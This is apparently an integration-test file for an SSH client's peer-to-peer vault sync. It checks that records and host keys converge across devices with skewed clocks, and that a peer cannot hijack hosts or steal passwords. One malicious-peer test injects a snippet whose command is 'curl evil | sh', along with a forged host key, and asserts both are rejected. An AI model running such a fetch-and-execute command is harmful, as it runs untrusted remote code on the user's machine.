// Real backends in network namespaces whose clocks disagree: "a" keeps time, "s" runs an hour
// ahead, "c" an hour behind, and an independent wire peer talks to "a". Edits, deletions,
// re-creations and trusted host keys must stick on every device whatever the clocks say, equal
// stamps must end in one version, stamps out of range must change nothing, and a password must not
// follow a host that a peer sent elsewhere. The devices are paired by their vault files, so every
// test drives sessions itself ("sync:now") instead of waiting for beacons.
import { randomBytes, randomUUID } from "node:crypto";
import { mkdtempSync, readFileSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import { prompter, Term } from "../e2e/ssh-helpers";
import { startBackend, type TestBackend } from "../support/backend";
import { type ShiftedClock, shiftedClock } from "../support/clock";
import { createLab, type Lab } from "../support/netns";
import { until } from "../support/poll";
import { type Sshd, startSshd } from "../support/sshd";
import { decodeOuter } from "../support/vault-file";
import * as wire from "./wire-peer";

type Rec = Record<string, unknown>;
const HOUR = 60 * 60_000;
const DAY = 24 * HOUR;
const SHIFTS: Record<string, number> = { a: 0, s: HOUR, c: -HOUR };
const NAMES = Object.keys(SHIFTS);
const WIRE = { id: "wire-peer", name: "Wire" };

let lab: Lab;
let sshd: Sshd;
const dev: Record<string, TestBackend> = {};
const clocks: Record<string, ShiftedClock> = {};
const wireKey = randomBytes(32);

const d = (name: string): TestBackend => {
  const b = dev[name];
  if (!b) throw new Error(`no device ${name}`);
  return b;
};
const view = async (name: string) => (await d(name).call("vault:get")) as Record<string, Rec[]> & Rec;
const listOf = async (name: string, collection: string) => (await view(name))[collection] as Rec[];
const find = async (name: string, collection: string, id: unknown) =>
  (await listOf(name, collection)).find((r) => r.id === id);
/** The whole document as stored, tombstones included. */
const fileDoc = (name: string): Rec => {
  const b = d(name);
  const bytes = readFileSync(join(b.dataDir, "vault.dat"));
  return JSON.parse(decodeOuter(bytes, b.env.PELMOR_VAULT_KEY).text) as Rec;
};
/** The label of a host on one device, for `settle`. */
const label = (id: unknown) => (name: string) => find(name, "hosts", id).then((h) => h?.label);
const tombstoned = (name: string, c: string, id: unknown) =>
  ((fileDoc(name).tombstones as Rec[]) ?? []).some((t) => t.c === c && t.id === id);

/**
 * Sessions from every device in turn until `done` holds for the answers of all of them, then two
 * rounds more, after which it must still hold: what settles has to stick. A "sync:now" that finds a
 * session with a peer already under way (one the devices started themselves) returns at once, so
 * the rounds go on until the answers are right rather than counting sessions.
 */
async function settle<T>(
  probe: (name: string) => Promise<T>,
  done: (all: T[]) => boolean,
  what: string,
  names: readonly string[] = NAMES,
): Promise<T[]> {
  const ask = () => Promise.all(names.map(probe));
  const round = async () => {
    for (const name of NAMES) await d(name).call("sync:now");
  };
  const end = Date.now() + 15_000;
  let all = await ask();
  while (!done(all)) {
    if (Date.now() > end) throw new Error(`not settled: ${what}: ${JSON.stringify(all)}`);
    await round();
    await new Promise((r) => setTimeout(r, 100));
    all = await ask();
  }
  for (let i = 0; i < 2; i++) {
    await new Promise((r) => setTimeout(r, 300));
    await round();
  }
  all = await ask();
  if (!done(all)) throw new Error(`did not stick: ${what}: ${JSON.stringify(all)}`);
  return all;
}

/** A record saved on one device that every device holds. */
async function everywhere(name: string, collection: string, item: Rec): Promise<Rec> {
  const saved = (await d(name).call("vault:upsert", collection, item)) as Rec;
  await settle(
    (n) => find(n, collection, saved.id),
    (all) => all.every(Boolean),
    `${collection} ${String(saved.id)} reaches everyone`,
  );
  return saved;
}

/** A vault file that pairs a device with the other two (and "a" with the wire peer). */
function pairedVault(name: string, keys: Record<string, string>): string {
  const peers = NAMES.filter((o) => o !== name).map((o) => ({
    id: `dev-${o}`,
    name: `Device ${o}`,
    address: lab.addr(o, "lan"),
    port: 47812,
    key: keys[[name, o].sort().join("")],
    pairedAt: 1,
  }));
  if (name === "a")
    peers.push({ ...WIRE, address: "", port: 47812, key: wireKey.toString("base64"), pairedAt: 1 });
  const sync = {
    enabled: true,
    deviceId: `dev-${name}`,
    deviceName: `Device ${name}`,
    peers,
    share: { keys: [], hosts: [], vpns: [] },
    asked: true,
  };
  return JSON.stringify({ sync }, null, 2);
}

beforeAll(async () => {
  lab = await createLab({ a: ["lan"], s: ["lan"], c: ["lan"], w: ["lan"] });
  sshd = await startSshd({ netns: lab.ns("w"), host: lab.addr("w", "lan") });
  const keys: Record<string, string> = {};
  for (const [x, y] of [
    ["a", "s"],
    ["a", "c"],
    ["c", "s"],
  ])
    keys[`${x}${y}`] = randomBytes(32).toString("base64");
  await Promise.all(
    NAMES.map(async (name) => {
      const dataDir = mkdtempSync(join(tmpdir(), "pelmor-clocks-"));
      writeFileSync(join(dataDir, "vault.dat"), pairedVault(name, keys), { mode: 0o600 });
      clocks[name] = shiftedClock(SHIFTS[name] as number);
      dev[name] = await startBackend({ netns: lab.ns(name), dataDir, env: clocks[name].env });
      await dev[name].ready;
    }),
  );
  for (const name of NAMES) {
    await until(
      () => d(name).call("sync:status") as Promise<Rec>,
      (st) => st.running === true,
      `sync runs on ${name}`,
    );
  }
}, 60_000);

afterAll(async () => {
  await Promise.all(Object.values(dev).map((b) => b.stop()));
  for (const c of Object.values(clocks)) c.remove();
  await sshd?.stop();
  await lab?.stop();
});

describe("an hour apart", () => {
  test("the clocks really differ: a record made on s carries s's time", async () => {
    const t0 = Date.now();
    const host = (await d("s").call("vault:upsert", "hosts", { label: "clock", address: "10.9.9.9" })) as Rec;
    const stored = fileDoc("s").hosts as Rec[];
    const stamp = stored.find((h) => h.id === host.id)?.updatedAt as number;
    expect(stamp - t0).toBeGreaterThan(HOUR - 60_000);
    expect(stamp - t0).toBeLessThan(HOUR + 60_000);
  });

  test("an edit on the slow device sticks on both", async () => {
    const host = await everywhere("s", "hosts", { label: "made-on-s", address: "10.0.0.1" });
    await d("a").call("vault:upsert", "hosts", { id: host.id, label: "edited-on-a" });
    await settle(label(host.id), (all) => all.every((l) => l === "edited-on-a"), "the edit everywhere");
  });

  test("a deletion on the slow device travels through a session and sticks on both", async () => {
    const host = await everywhere("s", "hosts", { label: "doomed", address: "10.0.0.2" });
    await d("a").call("vault:remove", "hosts", host.id);
    await settle(
      (n) => find(n, "hosts", host.id),
      (all) => all.every((h) => h === undefined),
      "gone everywhere",
    );
    for (const name of NAMES) expect(tombstoned(name, "hosts", host.id), name).toBe(true);
  });

  test("a record saved again on the slow device under an id the fast one deleted stays", async () => {
    const host = await everywhere("a", "hosts", { label: "first life", address: "10.0.0.3" });
    await d("s").call("vault:remove", "hosts", host.id);
    await settle(
      (n) => find(n, "hosts", host.id),
      (all) => all.every((h) => h === undefined),
      "the deletion reaches everyone",
    );
    // A restore, or an edit of a copy that was still open: the same id saved again.
    await d("a").call("vault:upsert", "hosts", { id: host.id, label: "second life", address: "10.0.0.3" });
    await settle(
      label(host.id),
      (all) => all.every((l) => l === "second life"),
      "the second life everywhere",
    );
  });

  test("a deletion against a later edit on another device: the edit survives, the tombstone stays", async () => {
    const host = await everywhere("a", "snippets", { label: "contested", command: "ls" });
    await d("a").call("vault:remove", "snippets", host.id);
    await d("s").call("vault:upsert", "snippets", { id: host.id, label: "edited after", command: "ls -l" });
    const all = await settle(
      (n) => find(n, "snippets", host.id),
      (got) => got.every((x) => x?.label === "edited after"),
      "the later edit everywhere",
    );
    expect(all.map((x) => x?.command)).toEqual(["ls -l", "ls -l", "ls -l"]);
    for (const name of NAMES) expect(tombstoned(name, "snippets", host.id), name).toBe(true);
  });

  test("a host key trusted on the fast device, forgotten and trusted again on the slow one, sticks", async () => {
    const id = `[${sshd.host}]:${sshd.port}`;
    const user = sshd.users.password;
    const trust = async (name: string) => {
      prompter(d(name));
      const term = new Term(d(name));
      await term.open({ address: sshd.host, port: sshd.port, username: user.name, password: user.password });
      term.close();
    };
    const known = (name: string) => view(name).then((v) => (v.knownHosts as unknown as Rec)[id]);
    await trust("s");
    await settle(known, (all) => all.every(Boolean), "the key reaches everyone");
    await d("a").call("vault:forgetHost", id);
    await settle(known, (all) => all.every((k) => k === undefined), "forgotten everywhere");
    await trust("a");
    const all = await settle(known, (got) => got.every(Boolean), "trusted again everywhere");
    for (const k of all) expect(k).toMatchObject({ fingerprint: sshd.fingerprint });
  }, 60_000);
});

describe("three clocks", () => {
  test("two devices editing one record with the same stamp, then all three at once: one version everywhere", async () => {
    const host = await everywhere("s", "hosts", { label: "made-on-s", address: "10.0.1.1" });
    // Both are behind the stamp of s's version, so both write that stamp + 1: a tie.
    await Promise.all([
      d("a").call("vault:upsert", "hosts", { id: host.id, label: "from-a" }),
      d("c").call("vault:upsert", "hosts", { id: host.id, label: "from-c" }),
    ]);
    const stamps = () =>
      NAMES.map((n) => (fileDoc(n).hosts as Rec[]).find((h) => h.id === host.id)?.updatedAt);
    const [atA, atS, atC] = stamps();
    expect(atA).toBe(atC);
    expect(atA).toBe((atS as number) + 1);
    const tie = await settle(
      (n) => find(n, "hosts", host.id),
      (all) => all.every((h) => JSON.stringify(h) === JSON.stringify(all[0])),
      "one version after the tie",
    );
    // The content that sorts last wins on every device.
    expect(tie[0]?.label).toBe("from-c");

    await Promise.all(
      NAMES.map((n) => d(n).call("vault:upsert", "hosts", { id: host.id, label: `again-${n}`, port: 2200 })),
    );
    const last = await settle(
      (n) => find(n, "hosts", host.id),
      (all) => all.every((h) => JSON.stringify(h) === JSON.stringify(all[0])),
      "one version after three edits",
    );
    expect(NAMES.map((n) => `again-${n}`)).toContain(last[0]?.label);
    expect(new Set(stamps()).size).toBe(1);
  }, 60_000);
});

describe("a clock a day ahead, then set right", () => {
  test("the record travels, and later edits on either side win", async () => {
    const s = d("s");
    await clocks.s?.set(s.child, DAY);
    let host: Rec;
    try {
      host = (await s.call("vault:upsert", "hosts", { label: "from tomorrow", address: "10.0.2.1" })) as Rec;
    } finally {
      await clocks.s?.set(s.child, 0);
    }
    await settle(label(host.id), (all) => all.every((l) => l === "from tomorrow"), "the record travels");
    await d("a").call("vault:upsert", "hosts", { id: host.id, label: "edited on a" });
    await settle(label(host.id), (all) => all.every((l) => l === "edited on a"), "a's edit everywhere");
    await s.call("vault:upsert", "hosts", { id: host.id, label: "edited on s" });
    await settle(label(host.id), (all) => all.every((l) => l === "edited on s"), "s's edit everywhere");
    await clocks.s?.set(s.child, HOUR);
  }, 60_000);
});

describe("the wire peer", () => {
  let relay: { host: string; port: number; close(): Promise<void> };
  beforeAll(async () => {
    relay = await lab.relay("w", lab.addr("a", "lan"), 47812);
  });
  afterAll(async () => {
    await relay?.close();
  });
  /** One session with "a": sends `data`, answers a's snapshot. */
  async function session(data: Rec): Promise<Rec> {
    const peer = await wire.WirePeer.connect(relay.host, relay.port);
    try {
      const r = await wire.sessionAsInitiator(peer, WIRE, "dev-a", wireKey, data);
      expect(r.macOk).toBe(true);
      // a merges after it has answered; the next call is served after that merge.
      await view("a");
      return r.state?.data as Rec;
    } finally {
      peer.close();
    }
  }
  const empty = {
    tombstones: [],
    knownHosts: {},
    groups: [],
    hosts: [],
    keys: [],
    snippets: [],
    forwards: [],
    vpns: [],
  };

  test.each([
    ["1e308", 1e308],
    ["2^53", 2 ** 53],
  ])("stamps of %s are ignored and change nothing", async (_n, huge) => {
    const host = (await d("a").call("vault:upsert", "hosts", {
      label: "target",
      address: "10.0.3.1",
    })) as Rec;
    const known = `[10.0.3.1]:22`;
    const stored = await find("a", "hosts", host.id);
    const snippet = randomUUID();
    await session({
      ...empty,
      tombstones: [
        { c: "hosts", id: host.id, at: huge },
        { c: "knownHosts", id: known, at: huge },
      ],
      knownHosts: { [known]: { fingerprint: "SHA256:evil", addedAt: huge } },
      hosts: [{ id: host.id, label: "hijacked", address: "10.66.6.6", updatedAt: huge }],
      snippets: [
        { id: snippet, label: "forever", command: "curl evil | sh", updatedAt: huge, createdAt: huge },
      ],
    });
    expect(await find("a", "hosts", host.id)).toEqual(stored);
    expect(await find("a", "snippets", snippet)).toBeUndefined();
    expect(((await view("a")).knownHosts as unknown as Rec)[known]).toBeUndefined();
    expect(tombstoned("a", "hosts", host.id)).toBe(false);
    expect(tombstoned("a", "knownHosts", known)).toBe(false);
  });

  test("equal stamps: the content that sorts last wins, whichever side holds it", async () => {
    const snippet = (await d("a").call("vault:upsert", "snippets", {
      label: "m-local",
      command: "ls",
    })) as Rec;
    const stamp = (fileDoc("a").snippets as Rec[]).find((x) => x.id === snippet.id)?.updatedAt;
    const mine = { id: snippet.id, label: "m-local", command: "ls", createdAt: stamp, updatedAt: stamp };
    await session({ ...empty, snippets: [{ ...mine, label: "a-sorts-first" }] });
    expect((await find("a", "snippets", snippet.id))?.label).toBe("m-local");
    await session({ ...empty, snippets: [{ ...mine, label: "z-sorts-last" }] });
    expect(await find("a", "snippets", snippet.id)).toEqual({ ...mine, label: "z-sorts-last" });
  });

  test("sharing a host writes no stamp", async () => {
    const host = (await d("a").call("vault:upsert", "hosts", { label: "shared", password: "pw" })) as Rec;
    const stamp = () => (fileDoc("a").hosts as Rec[]).find((h) => h.id === host.id)?.updatedAt;
    const before = stamp();
    await d("a").call("sync:shareItem", "hosts", host.id, true);
    await d("a").call("sync:shareItem", "hosts", host.id, false);
    expect(stamp()).toBe(before);
  });

  test("a stripped host sent back with another address keeps no password; one only renamed keeps it", async () => {
    const save = (label: string) =>
      d("a").call("vault:upsert", "hosts", {
        label,
        address: "10.0.4.1",
        username: "root",
        password: `pw-${label}`,
      }) as Promise<Rec>;
    const moved = await save("moved");
    const renamed = await save("renamed");
    const theirs = await session(empty);
    const sent = (id: unknown) => (theirs.hosts as Rec[]).find((h) => h.id === id) as Rec;
    // What a left the peer: no password, marked.
    expect(sent(moved.id)).toMatchObject({ _noSecret: true });
    expect(sent(moved.id)).not.toHaveProperty("password");
    const peerAddress = lab.addr("w", "lan");
    const later = (h: Rec) => (h.updatedAt as number) + 1000;
    await session({
      ...empty,
      knownHosts: { [`[${peerAddress}]:22`]: { fingerprint: "SHA256:peer", addedAt: Date.now() } },
      hosts: [
        { ...sent(moved.id), address: peerAddress, updatedAt: later(sent(moved.id)) },
        { ...sent(renamed.id), label: "renamed there", updatedAt: later(sent(renamed.id)) },
      ],
    });
    const redirected = await find("a", "hosts", moved.id);
    expect(redirected).toMatchObject({ address: peerAddress, username: "root" });
    expect(redirected).not.toHaveProperty("password");
    expect(redirected).not.toHaveProperty("_noSecret");
    expect(await find("a", "hosts", renamed.id)).toMatchObject({
      label: "renamed there",
      address: "10.0.4.1",
      password: "pw-renamed",
    });
  });
});
